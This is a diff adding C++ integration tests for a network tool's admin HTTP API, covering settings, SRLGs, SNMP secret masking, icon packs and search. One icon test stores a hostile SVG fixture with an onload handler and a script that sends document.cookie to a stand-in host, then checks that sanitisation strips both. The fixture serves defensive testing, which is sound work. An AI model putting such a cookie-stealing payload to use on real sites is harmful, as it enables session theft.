+      {json::object(), "settings map is required"},
+      {{{"auth.local_login", 1}}, "invalid JSON body"},
+      {{{"snmp.default_community", "x"}}, "unknown setting: snmp.default_community"},
+      {{{"auth.local_login", "sometimes"}}, "invalid value for auth.local_login: must be 'enabled', 'admins_only' or 'disabled'"},
+  };
+  for (const auto& k : refused) {
+    Reply r = Call("PUT", "/settings/system", {{"settings", k.settings}});
+    EXPECT_EQ(r.status, 400) << k.settings.dump();
+    EXPECT_EQ(r.Message(), k.message);
+  }
+  EXPECT_EQ(Call("GET", "/settings/system", nullptr, &s_->engineer_token).status, 403);
+
+  Reply ok = Call("PUT", "/settings/system", {{"settings", {{"auth.local_login", "admins_only"}}}});
+  ASSERT_EQ(ok.status, 200) << ok.raw;
+  EXPECT_EQ(ok.body["auth.local_login"], "admins_only");
+  EXPECT_EQ(ok.body["snmp.default_community"], "***");
+  EXPECT_EQ(One("SELECT value FROM system_setting WHERE key = 'auth.local_login'"), "admins_only");
+  ASSERT_TRUE(DB().SetSystemSetting(bg, "auth.local_login", before));
+}
+
+TEST_F(AdminHTTP, UserSettingsMergeAtTheTopLevel) {
+  Reply empty = Call("GET", "/settings", nullptr, &s_->operator_token);
+  ASSERT_EQ(empty.status, 200) << empty.raw;
+  EXPECT_EQ(empty.body["settings"], json::object());
+  ASSERT_EQ(Call("PUT", "/settings", {{"settings", {{"a", 0}, {"b", 2}}}}, &s_->operator_token).status, 200);
+  Reply merged = Call("PUT", "/settings", {{"settings", {{"a", 1}}}}, &s_->operator_token);
+  ASSERT_EQ(merged.status, 200) << merged.raw;
+  EXPECT_EQ(merged.body["settings"], json({{"a", 1}, {"b", 2}}));
+  EXPECT_EQ(Call("PUT", "/settings", json{{"other", 1}}, &s_->operator_token).Message(), "settings field is required");
+  static const std::string kNoToken;
+  EXPECT_EQ(Call("GET", "/settings", nullptr, &kNoToken).status, 401);
+}
+
+TEST_F(AdminHTTP, DNSRefreshIsConsumedByARealEngine) {
+  Reply no_bus = Call("POST", "/dns/refresh", nullptr, nullptr, false);
+  EXPECT_EQ(no_bus.status, 503);
+  EXPECT_EQ(no_bus.Message(), "message bus not available");
+  EXPECT_EQ(no_bus.body["error"]["code"], "INTERNAL_ERROR");
+
+  std::string binary = testutil::LantixBinary();
+  if (binary.empty()) {
+    if (testutil::InCI()) FAIL() << "LANTIX_BINARY is not set";
+    GTEST_SKIP() << "LANTIX_BINARY is not set";
+  }
+  // The engine gets a database of its own without devices: the refresh then looks
+  // nothing up, so no query leaves the machine.
+  std::string engine_db = testutil::CreateTestDatabase(s_->admin_url, "admindns");
+  ASSERT_TRUE(store::Migrate(engine_db, {}));
+  std::string dir = ::testing::TempDir();
+  std::string cfg = dir + "/admin-engine.yaml", log_path = dir + "/admin-engine.log";
+  std::ofstream(cfg) << "nats:\n  url: " << s_->nats_url << "\ndatabase:\n  url: \"" << engine_db
+                     << "\"\nmetrics:\n  enabled: false\nlogging:\n  format: json\n";
+  pid_t pid = fork();
+  ASSERT_GE(pid, 0);
+  if (pid == 0) {
+    int fd = open(log_path.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
+    dup2(fd, 2);
+    execl(binary.c_str(), binary.c_str(), "engine", "-c", cfg.c_str(), static_cast<char*>(nullptr));
+    _exit(127);
+  }
+  auto wait_log = [&](const char* text) {
+    for (int i = 0; i < 150; ++i) {
+      if (ReadFile(log_path).find(text) != std::string::npos) return true;
+      std::this_thread::sleep_for(std::chrono::milliseconds(100));
+    }
+    return false;
+  };
+  bool started = wait_log("engine started");
+  // The engine subscribes to the refresh subject as it finishes starting; ask again
+  // each second until it has taken a request (each request is a valid one).
+  Reply r;
+  bool consumed = false;
+  for (int i = 0; started && !consumed && i < 20; ++i) {
+    r = Call("POST", "/dns/refresh", nullptr, &s_->engineer_token);
+    if (r.status != 200) break;
+    for (int j = 0; j < 10 && !consumed; ++j) {
+      consumed = ReadFile(log_path).find("DNS refresh requested via API") != std::string::npos;
+      if (!consumed) std::this_thread::sleep_for(std::chrono::milliseconds(100));
+    }
+  }
+  kill(pid, SIGTERM);
+  waitpid(pid, nullptr, 0);
+  testutil::DropTestDatabase(s_->admin_url, engine_db);
+  ASSERT_TRUE(started) << ReadFile(log_path);
+  EXPECT_EQ(r.status, 200) << r.raw;
+  EXPECT_EQ(r.body, json({{"status", "refresh requested"}}));
+  EXPECT_TRUE(consumed) << ReadFile(log_path);
+  EXPECT_EQ(Call("POST", "/dns/refresh", nullptr, &s_->operator_token).status, 403);
+}
+
+// ---- SRLGs ----
+
+TEST_F(AdminHTTP, SRLGsKeepTheirMembersAndNames) {
+  Chain c = MakeChain(65060);
+  std::string dev = AddDevice("127.10.0.1", c.area);
+  auto link = [&] {
+    return One("INSERT INTO link (source_device_id, link_type, area_id) VALUES ($1::uuid, 'point-to-point', "
+               "$2::uuid) RETURNING id::text",
+               store::postgres::Args(dev, c.area));
+  };
+  std::string l1 = link(), l2 = link();
+  std::string two_byte_100(200, '\0');
+  for (size_t i = 0; i < 100; ++i) two_byte_100.replace(2 * i, 2, "\xC3\xA9");
+  struct Case {
+    json body;
+    int status;
+    std::string message;
+  } creates[] = {
+      {{{"network_id", c.network}, {"name", std::string(100, 'n')}}, 201, ""},
+      {{{"network_id", c.network}, {"name", std::string(101, 'n')}}, 400, "name is required and must be 1-100 characters"},
+      {{{"network_id", c.network}, {"name", two_byte_100}}, 400, "name is required and must be 1-100 characters"},
+      {{{"name", "x"}}, 400, "network_id is required"},
+      {{{"network_id", c.network}, {"name", std::string(100, 'n')}}, 409, "already exists (duplicate name or key)"},
+      {{{"network_id", c.network}, {"name", "ghost"}, {"member_link_ids", {"00000000-0000-4000-8000-000000000009"}}},
+       400, "member_link_ids names a link that does not exist"},
+      {{{"network_id", c.network}, {"name", 7}}, 400, "invalid request body"},
+  };
+  for (const auto& k : creates) {
+    Reply r = Call("POST", "/srlgs", k.body);
+    EXPECT_EQ(r.status, k.status) << k.body.dump() << ": " << r.raw;
+    if (!k.message.empty()) {
+      EXPECT_EQ(r.Message(), k.message);
+    }
+  }
+  // The refused member list created nothing.
+  EXPECT_EQ(One("SELECT COUNT(*)::text FROM srlg WHERE name = 'ghost'"), "0");
+
+  Reply g = Call("POST", "/srlgs", {{"network_id", c.network}, {"name", "conduit-a"}, {"description", "river"},
+                                    {"member_link_ids", {l2, l1}}});
+  ASSERT_EQ(g.status, 201) << g.raw;
+  std::string id = g.body["id"];
+  std::vector<std::string> sorted = {l1, l2};
+  std::sort(sorted.begin(), sorted.end());
+  EXPECT_EQ(g.body["member_link_ids"], json(sorted));
+  EXPECT_EQ(g.body["member_count"], 2);
+
+  Reply upd = Call("PUT", "/srlgs/" + id, {{"name", "conduit-b"}});
+  ASSERT_EQ(upd.status, 200) << upd.raw;
+  EXPECT_EQ(upd.body["description"], "");
+  EXPECT_EQ(upd.body["member_count"], 2);
+  upd = Call("PUT", "/srlgs/" + id, {{"member_link_ids", json::array()}});
+  EXPECT_EQ(upd.body["member_link_ids"], json::array());
+  EXPECT_EQ(upd.body["name"], "conduit-b");
+
+  Reply list = Call("GET", "/srlgs?network_id=" + c.network);
+  ASSERT_EQ(list.status, 200);
+  ASSERT_EQ(list.body.size(), 2u);
+  EXPECT_EQ(list.body[0]["name"], "conduit-b");
+  EXPECT_EQ(Call("GET", "/srlgs/for-simulation").Message(), "network_id query parameter is required");
+  EXPECT_EQ(Call("GET", "/srlgs?network_id=bogus").status, 400);
+  EXPECT_EQ(Call("GET", "/srlgs/00000000-0000-4000-8000-000000000009/members").body, json::array());
+  EXPECT_EQ(Call("DELETE", "/srlgs/" + id).status, 204);
+  Reply gone = Call("DELETE", "/srlgs/" + id);
+  EXPECT_EQ(gone.status, 404);
+  EXPECT_EQ(gone.Message(), "srlg not found");
+}
+
+// ---- SNMP targets and profiles ----
+
+TEST_F(AdminHTTP, SNMPSecretsAreEncipheredAtRestAndMaskedInEveryAnswer) {
+  Chain c = MakeChain(65070);
+  std::string dev = AddDevice("127.20.0.1", c.area);
+  const std::string community = "rack-room-community-7";
+  const std::string auth_pass = "auth-pass-phrase-42";
+  Reply created = Call("POST", "/snmp-targets",
+                       {{"device_id", dev}, {"hostname", "127.20.0.1"}, {"version", "2c"}, {"community", community},
+                        {"v3_config", {{"username", "poller"}, {"auth_protocol", "sha-256"}, {"auth_pass", auth_pass}}}});
+  ASSERT_EQ(created.status, 201) << created.raw;
+  std::string id = created.body["id"];
+  EXPECT_EQ(created.body["version"], "v2c");
+  EXPECT_EQ(created.body["port"], 161);
+  EXPECT_EQ(created.body["enabled"], true);
+  EXPECT_EQ(created.body["community"], "***");
+  EXPECT_EQ(created.body["v3_config"]["auth_pass"], "***");
+  EXPECT_EQ(created.body["v3_config"]["user"], "poller");
+  EXPECT_EQ(created.body["v3_config"]["auth_proto"], "sha-256");
+
+  // At rest: enciphered forms only.
+  std::string row = One("SELECT row_to_json(t)::text FROM snmp_target t WHERE id = $1::uuid", store::postgres::Args(id));
+  EXPECT_EQ(row.find(community), std::string::npos) << row;
+  EXPECT_EQ(row.find(auth_pass), std::string::npos) << row;
+  EXPECT_EQ(One("SELECT left(community, 4) FROM snmp_target WHERE id = $1::uuid", store::postgres::Args(id)), "enc:");
+  EXPECT_EQ(One("SELECT left(v3_config->>'auth_pass', 4) FROM snmp_target WHERE id = $1::uuid",
+                store::postgres::Args(id)),
+            "enc:");
+
+  for (const std::string& path : {"/snmp-targets/" + id, std::string("/snmp-targets")}) {
+    Reply r = Call("GET", path);
+    ASSERT_EQ(r.status, 200) << r.raw;
+    EXPECT_EQ(r.raw.find(community), std::string::npos) << path;
+    EXPECT_EQ(r.raw.find(auth_pass), std::string::npos) << path;
+    EXPECT_NE(r.raw.find("\"***\""), std::string::npos) << path;
+  }
+  // "***" and an empty community keep the stored one; "***" keeps the pass phrase.
+  Reply kept = Call("PUT", "/snmp-targets/" + id,
+                    {{"community", "***"}, {"v3_config", {{"user", "poller"}, {"auth_pass", "***"}}}});
+  ASSERT_EQ(kept.status, 200) << kept.raw;
+  auto stored = DB().GetSNMPTarget(bg, id);
+  ASSERT_TRUE(stored);
+  EXPECT_EQ(stored->Community, community);
+  ASSERT_TRUE(stored->V3Config);
+  EXPECT_EQ(stored->V3Config->AuthPass, auth_pass);
+  EXPECT_EQ(kept.raw.find(community), std::string::npos);
+
+  Reply toggled = Call("POST", "/snmp-targets/" + id + "/toggle");
+  EXPECT_EQ(toggled.body["enabled"], false);
+  EXPECT_EQ(toggled.body["community"], "***");
+
+  struct Case {
+    json body;
+    int status;
+    std::string message;
+  } refused[] = {
+      {{{"device_id", dev}, {"hostname", "h"}}, 409, "device already has an SNMP target"},
+      {{{"device_id", dev}, {"hostname", "h"}, {"version", "V3"}}, 400, "invalid version: use v1, v2c or v3"},
+      {{{"device_id", dev}, {"hostname", "h"}, {"version", "v3"}, {"v3_config", json::object()}}, 400,
+       "v3_config with a user is required for version v3"},
+      {{{"device_id", dev}, {"hostname", "h"}, {"v3_config", {{"user", "u"}, {"priv_proto", "AES128C"}}}}, 400,
+       "invalid v3 priv_proto: use DES or AES/AES-192/AES-256/AES-192C/AES-256C"},
+      {{{"device_id", dev}, {"hostname", "h"}, {"v3_config", {{"user", "u"}, {"auth_proto", "SHA1"}}}}, 400,
+       "invalid v3 auth_proto: use MD5 or SHA/SHA-224/SHA-256/SHA-384/SHA-512"},
+      {{{"hostname", "h"}}, 400, "device_id is required"},
+      {{{"device_id", "00000000-0000-4000-8000-00000000000a"}, {"hostname", "h"}}, 404, "device not found"},
+      {{{"device_id", dev}, {"hostname", "h"}, {"port", "161"}}, 400, "invalid type for port: expected integer"},
+  };
+  for (const auto& k : refused) {
+    Reply r = Call("POST", "/snmp-targets", k.body);
+    EXPECT_EQ(r.status, k.status) << k.body.dump() << ": " << r.raw;
+    EXPECT_EQ(r.Message(), k.message);
+  }
+  EXPECT_EQ(Call("GET", "/snmp-targets/00000000-0000-4000-8000-00000000000b").status, 404);
+  EXPECT_EQ(Call("DELETE", "/snmp-targets/00000000-0000-4000-8000-00000000000b").body, json({{"status", "deleted"}}));
+}
+
+TEST_F(AdminHTTP, PollerStatusWritesTouchOnlyTheirColumns) {
+  Chain c = MakeChain(65075);
+  std::string dev = AddDevice("127.21.0.1", c.area);
+  store::SNMPTarget bare;
+  bare.Hostname = "127.21.0.1";
+  bare.Port = 161;
+  bare.Version = "v2c";
+  bare.Enabled = true;
+  ASSERT_TRUE(DB().CreateSNMPTarget(bg, bare));
+  ASSERT_TRUE(DB().BindSNMPTargetDevice(bg, bare.ID, dev));
+  auto row = [&](const char* expr) {
+    return One(std::string("SELECT (") + expr + ")::text FROM snmp_target WHERE id = $1::uuid",
+               store::postgres::Args(bare.ID));
+  };
+  EXPECT_EQ(row("device_id"), dev);
+  ASSERT_TRUE(DB().UpdateSNMPTargetStatus(bg, bare.ID, true, "", 12));
+  EXPECT_EQ(row("interfaces_found"), "12");
+  std::string discovered = row("last_discovery_at");
+  ASSERT_TRUE(DB().UpdateSNMPTargetStatus(bg, bare.ID, true, "", -1));
+  EXPECT_EQ(row("interfaces_found"), "12");
+  EXPECT_EQ(row("last_discovery_at"), discovered);
+  for (int i = 0; i < 3; ++i) ASSERT_TRUE(DB().UpdateSNMPTargetStatus(bg, bare.ID, false, "timeout", 0));
+  EXPECT_EQ(row("consecutive_failures || ' ' || last_error"), "3 timeout");
+  ASSERT_TRUE(DB().UpdateSNMPTargetStatus(bg, bare.ID, true, "", -1));
+  EXPECT_EQ(row("consecutive_failures::text || ' ' || (last_error IS NULL)::text"), "0 true");
+  ASSERT_TRUE(DB().UpdateSNMPTargetEffectiveIntervals(bg, {{bare.ID, 600}}));
+  EXPECT_EQ(row("effective_interval_seconds"), "600");
+  ASSERT_TRUE(DB().UpdateSNMPTargetEffectiveIntervals(bg, {}));
+  ASSERT_TRUE(DB().UpdateSNMPTargetHostByDevice(bg, dev, "127.21.0.2"));
+  EXPECT_EQ(row("hostname"), "127.21.0.2");
+  ASSERT_TRUE(DB().DisableSNMPTarget(bg, bare.ID));
+  EXPECT_EQ(row("enabled"), "false");
+  auto summary = Call("GET", "/snmp-targets/summary", nullptr, &s_->operator_token);
+  ASSERT_EQ(summary.status, 200) << summary.raw;
+  EXPECT_EQ(summary.body["total"].get<int64_t>(), summary.body["active"].get<int64_t>() + summary.body["stale"].get<int64_t>());
+}
+
+TEST_F(AdminHTTP, CredentialProfilesRoundTripTheirMaskedSecrets) {
+  Reply p = Call("POST", "/snmp-credential-profiles",
+                 {{"name", Unique("v3-prof")}, {"version", "3"}, {"v3_user", "ops"}, {"v3_auth_proto", "SHA"},
+                  {"v3_auth_pass", "first-pass-phrase"}, {"v3_priv_proto", "AES"}, {"v3_priv_pass", "priv-phrase-1"}});
+  ASSERT_EQ(p.status, 201) << p.raw;
+  std::string id = p.body["id"];
+  EXPECT_EQ(p.body["version"], "v3");
+  EXPECT_EQ(p.body["v3_auth_pass"], "***");
+  EXPECT_EQ(p.body["v3_priv_pass"], "***");
+  std::string row = One("SELECT row_to_json(p)::text FROM snmp_credential_profile p WHERE id = $1::uuid",
+                        store::postgres::Args(id));
+  EXPECT_EQ(row.find("first-pass-phrase"), std::string::npos) << row;
+  EXPECT_EQ(row.find("priv-phrase-1"), std::string::npos) << row;
+
+  // Reading the profile and writing the answer back unchanged keeps both secrets.
+  Reply got = Call("GET", "/snmp-credential-profiles/" + id);
+  ASSERT_EQ(got.status, 200);
+  Reply back = Call("PUT", "/snmp-credential-profiles/" + id, got.body);
+  ASSERT_EQ(back.status, 200) << back.raw;
+  auto stored = DB().GetSNMPCredentialProfile(bg, id);
+  ASSERT_TRUE(stored);
+  EXPECT_EQ(stored->V3AuthPass, "first-pass-phrase");
+  EXPECT_EQ(stored->V3PrivPass, "priv-phrase-1");
+  // A new pass phrase replaces; switching to v2c clears every v3 field.
+  ASSERT_EQ(Call("PUT", "/snmp-credential-profiles/" + id, {{"v3_auth_pass", "second-pass"}}).status, 200);
+  EXPECT_EQ(DB().GetSNMPCredentialProfile(bg, id)->V3AuthPass, "second-pass");
+  Reply v2 = Call("PUT", "/snmp-credential-profiles/" + id, {{"version", "v2c"}, {"community", "prof-community"}});
+  ASSERT_EQ(v2.status, 200) << v2.raw;
+  EXPECT_FALSE(v2.body.contains("v3_user"));
+  EXPECT_EQ(v2.body["community"], "***");
+  stored = DB().GetSNMPCredentialProfile(bg, id);
+  EXPECT_EQ(stored->V3AuthPass, "");
+  EXPECT_EQ(stored->Community, "prof-community");
+  EXPECT_EQ(One("SELECT left(community, 4) FROM snmp_credential_profile WHERE id = $1::uuid", store::postgres::Args(id)),
+            "enc:");
+
+  struct Case {
+    json body;
+    std::string message;
+  } refused[] = {
+      {{{"version", "v2c"}, {"community", "c"}}, "name is required"},
+      {{{"name", "n1"}, {"community", "c"}}, "version must be 'v2c' or 'v3'"},
+      {{{"name", "n2"}, {"version", "v1"}, {"community", "c"}}, "version must be 'v2c' or 'v3'"},
+      {{{"name", "n3"}, {"version", "v2c"}}, "community is required for v2c"},
+      {{{"name", "n4"}, {"version", "v3"}}, "v3_user is required for v3"},
+      {{{"name", "n5"}, {"version", "v2c"}, {"community", "c"}, {"v3_auth_proto", "MD4"}},
+       "invalid v3_auth_proto: use MD5 or SHA/SHA-224/SHA-256/SHA-384/SHA-512"},
+      {{{"name", "n6"}, {"version", "v2c"}, {"community", std::string(159, 'c')}},
+       "community exceeds maximum length (158 bytes)"},
+  };
+  for (const auto& k : refused) {
+    Reply r = Call("POST", "/snmp-credential-profiles", k.body);
+    EXPECT_EQ(r.status, 400) << k.body.dump();
+    EXPECT_EQ(r.Message(), k.message);
+  }
+  EXPECT_EQ(Call("GET", "/snmp-credential-profiles/00000000-0000-4000-8000-00000000000c").Message(),
+            "credential profile not found");
+}
+
+TEST_F(AdminHTTP, BulkTargetsTakeTheirCommunityFromBodySettingOrProfile) {
+  Chain c = MakeChain(65080);
+  // Two areas that share a device; synthetic router IDs and collectors are skipped.
+  auto area2 = Call("POST", c.Path(3) + "/areas", {{"area_id", "0.0.0.2"}});
+  ASSERT_EQ(area2.status, 201);
+  std::string shared = AddDevice("127.30.0.1", c.area);
+  One("INSERT INTO device_area_membership (device_id, area_id) VALUES ($1::uuid, $2::uuid) RETURNING id::text",
+      store::postgres::Args(shared, std::string(area2.body["id"])));
+  AddDevice("198.18.0.5", c.area);
+  AddDevice("198.19.255.1", c.area);
+  AddDevice("127.30.0.2", c.area, true);
+  std::string plain = AddDevice("127.30.0.3", std::string(area2.body["id"]));
+
+  // No community anywhere: refused, nothing created.
+  (void)DB().Exec(bg, "DELETE FROM system_setting WHERE key = 'snmp.default_community'");
+  Reply none = Call("POST", "/snmp-targets/auto-discover", {{"network_id", c.network}});
+  EXPECT_EQ(none.status, 400) << none.raw;
+  EXPECT_EQ(One("SELECT COUNT(*)::text FROM snmp_target WHERE device_id IN ($1::uuid, $2::uuid)",
+                store::postgres::Args(shared, plain)),
+            "0");
+
+  ASSERT_TRUE(DB().SetSystemSetting(bg, "snmp.default_community", "site-default"));
+  Reply made = Call("POST", "/snmp-targets/auto-discover", {{"network_id", c.network}});
+  ASSERT_EQ(made.status, 200) << made.raw;
+  EXPECT_EQ(made.body, json({{"created", 2}}));
+  auto t = DB().GetSNMPTargetByDevice(bg, shared);
+  ASSERT_TRUE(t && *t);
+  EXPECT_EQ((*t)->Community, "site-default");
+  EXPECT_EQ((*t)->Hostname, "127.30.0.1");
+  // Again: everything already has a target.
+  EXPECT_EQ(Call("POST", "/snmp-targets/auto-discover", {{"network_id", c.network}}).body, json({{"created", 0}}));
+
+  // A network's default profile: its version, no community.
+  Reply prof = Call("POST", "/snmp-credential-profiles",
+                    {{"name", Unique("bulk")}, {"version", "v3"}, {"v3_user", "bulk"}});
+  ASSERT_EQ(prof.status, 201);
+  ASSERT_EQ(Call("PUT", c.Path(0), {{"snmp_credential_profile_id", prof.body["id"]}}).status, 200);
+  std::string later = AddDevice("127.30.0.4", c.area);
+  ASSERT_EQ(Call("POST", "/snmp-targets/auto-discover", {{"network_id", c.network}}).body, json({{"created", 1}}));
+  t = DB().GetSNMPTargetByDevice(bg, later);
+  ASSERT_TRUE(t && *t);
+  EXPECT_EQ((*t)->Version, "v3");
+  EXPECT_EQ((*t)->Community, "");
+  EXPECT_EQ((*t)->CredentialProfileID, prof.body["id"]);
+  // A null clears the reference again.
+  Reply cleared = Call("PUT", c.Path(0), {{"snmp_credential_profile_id", nullptr}});
+  EXPECT_FALSE(cleared.body.contains("snmp_credential_profile_id") && !cleared.body["snmp_credential_profile_id"].is_null());
+  (void)DB().Exec(bg, "DELETE FROM system_setting WHERE key = 'snmp.default_community'");
+
+  Reply uncovered = Call("GET", "/snmp-targets/uncovered");
+  EXPECT_EQ(uncovered.Message(), "network_id is required");
+}
+
+TEST_F(AdminHTTP, DiscoveryTriggerPublishesOrAnswers503WithoutABus) {
+  Subscriber sub(*s_->bus, bus::kSNMPDiscoverNowSubject);
+  Reply r = Call("POST", "/snmp/discover-now", nullptr, &s_->engineer_token);
+  EXPECT_EQ(r.status, 202) << r.raw;
+  EXPECT_TRUE(sub.WaitFor("{\"all\":true}"));
+  Reply no_bus = Call("POST", "/snmp/discover-now", nullptr, nullptr, false);
+  EXPECT_EQ(no_bus.status, 503);
+  EXPECT_EQ(no_bus.Message(), "message bus not available");
+}
+
+// ---- icon packs ----
+
+TEST_F(AdminHTTP, IconsAreServedSanitisedAndRenderedOncePerIcon) {
+  if (testutil::CommandOutput("command -v rsvg-convert").empty()) {
+    if (testutil::InCI()) FAIL() << "rsvg-convert is missing";
+    GTEST_SKIP() << "rsvg-convert is missing";
+  }
+  std::string pack = One("INSERT INTO icon_pack (name) VALUES ($1) RETURNING id::text",
+                         store::postgres::Args(Unique("pack")));
+  // A row as an older import or a restore may have left it: with script and handlers.
+  const std::string hostile =
+      R"~(<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 64 32" onload="steal()">)~"
+      R"~(<script>fetch('https://x.invalid/'+document.cookie)</script>)~"
+      R"~(<rect width="64" height="32" fill="#2ca02c"/><a href="javascript:steal()"><circle r="4"/></a></svg>)~";
+  std::string icon = One(
+      "INSERT INTO icon_pack_icon (pack_id, name, svg_data, width, height) VALUES ($1::uuid, 'Router', $2, 64, 32) "
+      "RETURNING id::text",
+      store::postgres::Args(pack, hostile));
+  std::string base = "/icon-packs/" + pack + "/icons/" + icon;
+
+  Reply svg = Call("GET", base + "/svg", nullptr, &s_->operator_token);
+  ASSERT_EQ(svg.status, 200) << svg.raw;
+  for (const char* h : {"Content-Type: image/svg+xml", "Content-Security-Policy: default-src 'none'; style-src 'unsafe-inline'",
+                        "X-Content-Type-Options: nosniff", "Cache-Control: private"}) {
+    EXPECT_NE(svg.headers.find(h), std::string::npos) << h << "\n" << svg.headers;
+  }
+  for (const char* gone : {"script", "onload", "steal", "x.invalid"}) EXPECT_EQ(svg.raw.find(gone), std::string::npos) << svg.raw;
+  EXPECT_NE(svg.raw.find("width=\"64\" height=\"32\""), std::string::npos) << svg.raw;
+
+  // Ten requests at once for the uncached PNG: one converter run, ten equal answers.
+  ::unlink(s_->render_count.c_str());
+  std::string dir = ::testing::TempDir() + "/adminhttp-png-" + std::to_string(getpid());
+  std::string url = "http://127.0.0.1:" + std::to_string(s_->port) + "/api/v1" + base + "/png";
+  std::string cmd = "mkdir -p " + dir + " && for i in 0 1 2 3 4 5 6 7 8 9; do curl -s -o " + dir +
+                    "/$i.png -b " + ShellQuote("lantix_access=" + s_->admin_token) + " " + ShellQuote(url) +
+                    " & done; wait; echo done";
+  ASSERT_NE(testutil::CommandOutput(cmd).find("done"), std::string::npos);
+  EXPECT_EQ(ReadFile(s_->render_count), "run\n");
+  std::string first = ReadFile(dir + "/0.png");
+  ASSERT_GT(first.size(), 24u);
+  EXPECT_EQ(first.substr(1, 3), "PNG");
+  auto be32 = [&](size_t at) {
+    return (uint32_t(uint8_t(first[at])) << 24) | (uint32_t(uint8_t(first[at + 1])) << 16) |
+           (uint32_t(uint8_t(first[at + 2])) << 8) | uint32_t(uint8_t(first[at + 3]));
+  };
+  EXPECT_EQ(be32(16), 256u);
+  EXPECT_EQ(be32(20), 128u);
+  for (int i = 1; i < 10; ++i) EXPECT_EQ(ReadFile(dir + "/" + std::to_string(i) + ".png"), first) << i;
+  testutil::CommandOutput("rm -rf " + dir);
+  Reply cached = Call("GET", base + "/png");
+  EXPECT_EQ(cached.raw, first);
+  EXPECT_EQ(ReadFile(s_->render_count), "run\n");
+
+  // The copy is stored sanitised and named after its source.
+  Reply dup = Call("POST", base + "/duplicate", nullptr, &s_->engineer_token);
+  ASSERT_EQ(dup.status, 201) << dup.raw;
+  EXPECT_EQ(dup.body["name"], "Router (copy)");
+  std::string stored = One("SELECT svg_data FROM icon_pack_icon WHERE id = $1::uuid",
+                           store::postgres::Args(std::string(dup.body["id"])));
+  EXPECT_EQ(stored.find("script"), std::string::npos) << stored;
+  EXPECT_EQ(stored.find("onload"), std::string::npos) << stored;
+  EXPECT_EQ(Call("POST", base + "/duplicate").body["name"], "Router (copy 2)");
+
+  Reply typed = Call("PUT", base, {{"device_type", "router"}});
+  EXPECT_EQ(typed.body["device_type"], "router");
+  EXPECT_FALSE(Call("PUT", base, json::object()).body.contains("device_type"));
+  EXPECT_EQ(Call("PUT", base, {{"device_type", 3}}).status, 400);
+  EXPECT_EQ(Call("GET", "/icon-packs/" + pack + "/icons/00000000-0000-4000-8000-00000000000d/svg").status, 404);
+  Reply list = Call("GET", "/icon-packs/" + pack + "/icons");
+  ASSERT_EQ(list.body.size(), 3u);
+  EXPECT_FALSE(list.body[0].contains("svg_data"));
+
+  std::string builtin = One("INSERT INTO icon_pack (name, builtin) VALUES ('fixed', true) RETURNING id::text");
+  Reply refused = Call("DELETE", "/icon-packs/" + builtin);
+  EXPECT_EQ(refused.status, 403);
+  EXPECT_EQ(refused.Message(), "cannot delete builtin icon pack");
+  EXPECT_EQ(Call("DELETE", "/icon-packs/" + pack).status, 204);
+  EXPECT_EQ(Call("GET", base + "/png").status, 404);
+}
+
+TEST(CopyNames, UniqueAndCut) {
+  std::set<std::string> taken = {"Router (copy)"};
+  EXPECT_EQ(handlers::Handler::uniqueCopyName("Router", {}), "Router (copy)");
+  EXPECT_EQ(handlers::Handler::uniqueCopyName("Router", taken), "Router (copy 2)");
+  std::string long_name = std::string(79, 'a') + " " + std::string(10, 'b');
+  EXPECT_EQ(handlers::Handler::uniqueCopyName(long_name, {}), std::string(79, 'a') + " (copy)");
+}
+
+// ---- search ----
+
+TEST_F(AdminHTTP, GlobalSearchChecksItsParameters) {
+  Chain c = MakeChain(65090);
+  AddDevice("127.40.0.1", c.area);
+  EXPECT_EQ(Call("GET", "/search").Message(), "q query parameter is required");
+  EXPECT_EQ(Call("GET", "/search?q=" + std::string(201, 'a')).Message(), "q exceeds maximum length of 200 characters");
+  EXPECT_EQ(Call("GET", "/search?q=" + std::string(200, 'a')).status, 200);
+  Reply hit = Call("GET", "/search?q=127.40.0.1&limit=51", nullptr, &s_->operator_token);
+  ASSERT_EQ(hit.status, 200) << hit.raw;
+  ASSERT_FALSE(hit.body["devices"].empty()) << hit.raw;
+  EXPECT_EQ(hit.body["devices"][0]["router_id"], "127.40.0.1");
+  Reply miss = Call("GET", "/search?q=zz-no-such-device");
+  EXPECT_EQ(miss.body["devices"], json::array());
+  EXPECT_EQ(miss.body["interfaces"], json::array());
+}
+
+TEST(SearchMode, TermsAndModes) {
+  struct Case {
+    const char* mode;
+    const char* term;
+    const char* want_term;
+    const char* want_mode;
+  } cases[] = {
+      {"regex", "^core-", "^core-", "regex"},
+      {"regex", "(", "(", "text"},
+      {"regex", "!^core-", "^core-", "regex_negate"},
+      {"REGEX", "^core-", "^core-", "text"},
+      {"", "!", "", "text_negate"},
+      {"regex", "(a+)+$", "(a+)+$", "regex"},
+      {"regex", "(?<=a)b", "(?<=a)b", "text"},  // look-behind is not RE2
+      {"text", " padded ", " padded ", "text"},
+  };
+  for (const auto& c : cases) {
+    httpd::Request req;
+    req.query = std::string("search_mode=") + c.mode;
+    auto [term, mode] = handlers::Handler::parseSearchMode(req, c.term);
+    EXPECT_EQ(term, c.want_term) << c.mode << " " << c.term;
+    EXPECT_EQ(mode, c.want_mode) << c.mode << " " << c.term;
+  }
+}
+
+}  // namespace
+}  // namespace lantix::api
